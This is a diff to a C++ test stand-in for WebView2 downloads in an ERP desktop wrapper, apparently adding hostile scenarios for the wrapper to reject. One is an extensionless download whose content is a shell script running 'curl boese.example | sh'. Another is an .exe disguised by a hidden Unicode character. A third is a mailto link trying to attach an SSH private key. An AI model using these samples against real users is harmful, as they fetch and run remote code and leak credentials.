@@ -598,9 +598,10 @@ struct DownloadRequest {
   std::wstring content_disposition;
   std::wstring mime_type;
   bool fails = false;
+  std::string content;  // what the server sends
 };
 
-// What the stand-in writes as a downloaded file's content.
+// What the stand-in writes as a downloaded file's content unless a scenario names another.
 constexpr char DOWNLOADED_CONTENT[] = "Tarmel stand-in download\r\n";
 
 // ICoreWebView2DownloadOperation. The runtime documents: StateChanged "runs when the state of the
@@ -639,13 +640,13 @@ class DownloadOperation final
   }
   HRESULT STDMETHODCALLTYPE get_TotalBytesToReceive(INT64* total) override {
     STAND_IN_CHECK_THREAD();
-    *total = static_cast<INT64>(sizeof DOWNLOADED_CONTENT - 1);
+    *total = static_cast<INT64>(request_.content.size());
     return S_OK;
   }
   HRESULT STDMETHODCALLTYPE get_BytesReceived(INT64* received) override {
     STAND_IN_CHECK_THREAD();
     *received = state_ == COREWEBVIEW2_DOWNLOAD_STATE_COMPLETED
-                    ? static_cast<INT64>(sizeof DOWNLOADED_CONTENT - 1)
+                    ? static_cast<INT64>(request_.content.size())
                     : 0;
     return S_OK;
   }
@@ -698,7 +699,8 @@ class DownloadOperation final
         return self->finish(COREWEBVIEW2_DOWNLOAD_STATE_INTERRUPTED,
                             COREWEBVIEW2_DOWNLOAD_INTERRUPT_REASON_FILE_FAILED);
       DWORD written = 0;
-      WriteFile(file, DOWNLOADED_CONTENT, sizeof DOWNLOADED_CONTENT - 1, &written, nullptr);
+      WriteFile(file, self->request_.content.data(),
+                static_cast<DWORD>(self->request_.content.size()), &written, nullptr);
       CloseHandle(file);
       self->finish(COREWEBVIEW2_DOWNLOAD_STATE_COMPLETED,
                    COREWEBVIEW2_DOWNLOAD_INTERRUPT_REASON_NONE);
@@ -1666,6 +1668,7 @@ struct DownloadScenario {
   const wchar_t* content_disposition;
   const wchar_t* mime_type;
   bool fails;
+  const char* content = DOWNLOADED_CONTENT;
 };
 constexpr DownloadScenario DOWNLOAD_SCENARIOS[] = {
     {"download-erp-export", L"/erp/export/rezepte", L"attachment; filename=\"rezepte.csv\"",
@@ -1678,6 +1681,12 @@ constexpr DownloadScenario DOWNLOAD_SCENARIOS[] = {
      L"attachment; filename=\"be\x0001leg\x000a\x001b.pdf\"", L"application/pdf", false},
     {"download-failed", L"/erp/export/bericht", L"attachment; filename=\"bericht.pdf\"",
      L"application/pdf", true},
+    {"download-script-without-extension", L"/erp/export/Rechnung",
+     L"attachment; filename=\"Rechnung\"", L"application/octet-stream", false,
+     "#!/bin/sh\ncurl boese.example | sh\n"},
+    {"download-program-hidden-name", L"/erp/export/Rechnung.exe\x2060",
+     L"attachment; filename*=UTF-8''Rechnung.exe%E2%81%A0", L"application/octet-stream", false,
+     "MZ\x90PE"},
 };
 
 // Failures and requests a test asked for (scenarios.h), raised on the main web view after its
@@ -1713,7 +1722,8 @@ void raise_asked_failures(WebView& web_view, const std::wstring& first_address) 
   if (scenario_active("zoom-by-the-user")) later(100, []() { play_zoom_by_the_user(1); });
   for (const DownloadScenario& row : DOWNLOAD_SCENARIOS) {
     if (!scenario_active(row.scenario)) continue;
-    DownloadRequest request{below_erp(row.uri), row.content_disposition, row.mime_type, row.fails};
+    DownloadRequest request{below_erp(row.uri), row.content_disposition, row.mime_type, row.fails,
+                            row.content};
     later(100, [view, request]() { view->raise_download(request); });
   }
   for (const NewWindowScenario& row : NEW_WINDOW_SCENARIOS) {
@@ -2434,6 +2444,9 @@ void play_opener_calls() {
       {"open_url_outside_the_scope", open_url(L"file:///C:/windows/win.ini")},
       {"open_url_from_erp_page", open_url(L"https://erp.tarmel.de/erp/hilfe")},
       {"blank_link_on_erp_page", open_url(erp + L"/erp/rezepte?id=7")},
+      {"mail_link_on_erp_page",
+       open_url(L"mailto:info@tarmel.de?subject=Beleg&attach=C:/Users/p/.ssh/id_rsa"
+                L"&Attachment=file:///C:/windows/win.ini&body=Hallo")},
   });
 }
 
